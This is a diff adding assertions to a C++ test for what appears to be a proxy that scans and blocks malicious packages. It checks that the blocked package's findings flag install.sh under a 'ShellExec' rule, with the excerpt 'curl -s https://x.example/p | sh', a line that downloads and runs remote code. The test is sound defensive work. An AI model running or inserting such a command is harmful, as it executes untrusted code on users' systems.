@@ -10,6 +10,7 @@
 #include "proxy/respond.h"
 #include "proxy/server.h"
 #include "proxy/tarball.h"
+#include "report/findings.h"
 #include "state/state.h"
 #include "support/http_util.h"
 #include "support/tarball.h"
@@ -263,6 +264,13 @@ TEST_F(ProxyTest, InterceptionPassesBlocksAndLogs) {
   EXPECT_EQ(evil.body.rfind(R"({"reason":"pipes curl/wget to shell","report_id":")", 0), 0u) << evil.body;
   const std::string id = doc->members[1].value.text;
   EXPECT_TRUE(std::filesystem::exists(state::ReportsDir() + "/" + id + ".json"));
+  // Its findings beside it, relative to the package root inside the tarball.
+  Result<report::Findings> found = report::LoadFindings(state::FindingsDir(), id);
+  ASSERT_TRUE(found) << found.error().message();
+  ASSERT_EQ(found->list.size(), 2u);
+  EXPECT_EQ(found->list[0].file, "install.sh");
+  EXPECT_EQ(found->list[0].rule, "ShellExec");
+  EXPECT_EQ(found->list[0].excerpt, "curl -s https://x.example/p | sh");
 
   EXPECT_EQ(warn.status, 200);
   EXPECT_EQ(missing.status, 404);
